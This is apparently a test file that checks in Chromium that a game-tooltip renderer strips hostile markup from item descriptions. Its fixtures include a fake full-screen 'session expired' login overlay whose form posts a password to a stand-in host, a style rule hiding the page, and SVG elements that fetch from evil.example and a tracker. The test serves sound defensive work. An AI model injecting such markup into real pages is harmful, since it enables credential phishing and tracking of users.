// Game texts as the tooltips insert them, with real layout and style parsing, in Chromium.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openWidgetPage, type WidgetPage } from '../../../../tests/support/widget-page';

let widget: WidgetPage;
beforeAll(async () => {
  widget = await openWidgetPage({ width: 800, height: 600 });
});
afterAll(async () => widget?.close());

const SPRITE = 'data:image/png;base64,iVBORw0KGgo=';
const HOSTILE =
  '<mainText><passive>Spellblade</passive><br>Deals <physicalDamage>bonus physical damage</physicalDamage> ' +
  '<OnHit>On-Hit</OnHit>.</mainText>' +
  '<div class="fixed inset-0 z-50" style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#000;color:#fff">' +
  'Your session expired. Sign in again.<form action="https://example.invalid/steal"><input name="password" type="password">' +
  '<button type="submit">Sign in</button><select><option>EUW</option></select><textarea>t</textarea></form></div>' +
  '<style>body { display: none }</style>';

describe('a hostile item description in Chromium', () => {
  it('shows its text without the full-window box or the form, while the tooltip markup still draws', async () => {
    await widget.page.evaluate(([description, sprite]) => (window as any).widgets.gameText(description, sprite), [HOSTILE, SPRITE]);
    const seen = await widget.page.evaluate(() => {
      const root = document.getElementById('tooltip')!;
      const all = Array.from(root.querySelectorAll<HTMLElement>('*'));
      const styles = all.map((element) => getComputedStyle(element));
      const box = root.getBoundingClientRect();
      const spans = Array.from(root.querySelectorAll<HTMLElement>('span[style]'));
      const colourOf = (text: string) => {
        const span = spans.find((candidate) => candidate.textContent === text);
        return span ? { color: getComputedStyle(span).color, weight: getComputedStyle(span).fontWeight } : undefined;
      };
      const icon = root.querySelector<HTMLElement>('span[aria-hidden="true"]');
      const iconStyle = icon ? getComputedStyle(icon) : undefined;
      return {
        text: root.textContent,
        positioned: styles.filter((style) => style.position !== 'static').length,
        raised: styles.filter((style) => style.zIndex !== 'auto').length,
        controls: root.querySelectorAll('form, input, button, select, textarea, option, style').length,
        bodyShown: getComputedStyle(document.body).display,
        corner: document.elementFromPoint(5, 5) === document.documentElement || document.elementFromPoint(5, 5) === document.body,
        width: box.width,
        height: box.height,
        spellblade: colourOf('Spellblade'),
        physical: colourOf('bonus physical damage'),
        onHit: colourOf('On-Hit'),
        icon: iconStyle && {
          width: iconStyle.width,
          height: iconStyle.height,
          display: iconStyle.display,
          background: iconStyle.backgroundImage,
          position: iconStyle.backgroundPosition,
          next: icon!.nextElementSibling?.textContent,
        },
      };
    });
    expect(seen.text).toContain('Your session expired. Sign in again.');
    expect(seen.text).toContain('Deals bonus physical damage');
    expect(seen.positioned).toBe(0);
    expect(seen.raised).toBe(0);
    expect(seen.controls).toBe(0);
    expect(seen.bodyShown).toBe('block');
    expect(seen.corner).toBe(true);
    expect(seen.width).toBe(260);
    expect(seen.height).toBeLessThan(300);
    expect(seen.spellblade).toEqual({ color: 'rgb(224, 224, 224)', weight: '700' });
    expect(seen.physical).toEqual({ color: 'rgb(249, 168, 37)', weight: '600' });
    expect(seen.onHit).toEqual({ color: 'rgb(232, 212, 77)', weight: '700' });
    expect(seen.icon).toEqual({ width: '13px', height: '13px', display: 'inline-block', background: `url("${SPRITE}")`, position: '-26px -39px', next: 'On-Hit' });
  });
});

describe('SVG pictures in a game text', () => {
  it('fetch nothing from a host the text names', async () => {
    const fetched: string[] = [];
    const onRequest = (request: { url(): string }) => {
      if (!request.url().startsWith('data:')) fetched.push(request.url());
    };
    widget.page.on('request', onRequest);
    try {
      const svg =
        '<svg width="20" height="20"><image href="https://evil.example/image.png" width="10" height="10"></image>' +
        '<image xlink:href="https://evil.example/xlink.png" width="10" height="10"></image>' +
        '<filter id="f"><feImage href="https://evil.example/fe.png"></feImage></filter><rect width="5" height="5" filter="url(#f)"></rect>' +
        '<use href="https://evil.example/use.svg#a"></use><image href="http://tracker.localhost/t.png" width="1" height="1"></image>' +
        // Attributes SVG reads as CSS values, each loading the document its url() names.
        '<rect width="5" height="5" mask="url(https://evil.example/mask.svg#m)"></rect>' +
        '<rect width="5" height="5" clip-path="url(https://evil.example/clip.svg#c)"></rect>' +
        '<rect width="5" height="5" fill="url(https://evil.example/fill.svg#g)"></rect>' +
        '<path d="M0 0 L5 5" stroke="red" marker-end="url(https://evil.example/marker.svg#k)"></path>' +
        '<rect width="5" height="5" filter="url(https://evil.example/filter.svg#f)"></rect></svg>';
      await widget.page.evaluate(([description, sprite]) => (window as any).widgets.gameText(description, sprite), [`<mainText>${svg}Text</mainText>`, SPRITE]);
      // Requests start as the elements are inserted; one frame later every one has been issued.
      const seen = await widget.page.evaluate(
        () =>
          new Promise<{ text: string; localFilters: number }>((resolve) =>
            requestAnimationFrame(() =>
              requestAnimationFrame(() => {
                const tooltip = document.getElementById('tooltip')!;
                resolve({ text: tooltip.textContent ?? '', localFilters: tooltip.querySelectorAll('rect[filter="url(#f)"]').length });
              }),
            ),
          ),
      );
      expect(seen.text).toContain('Text');
      expect(fetched).toEqual([]);
      // A reference within the text itself stays.
      expect(seen.localFilters).toBe(1);
    } finally {
      widget.page.off('request', onRequest);
    }
  });
});
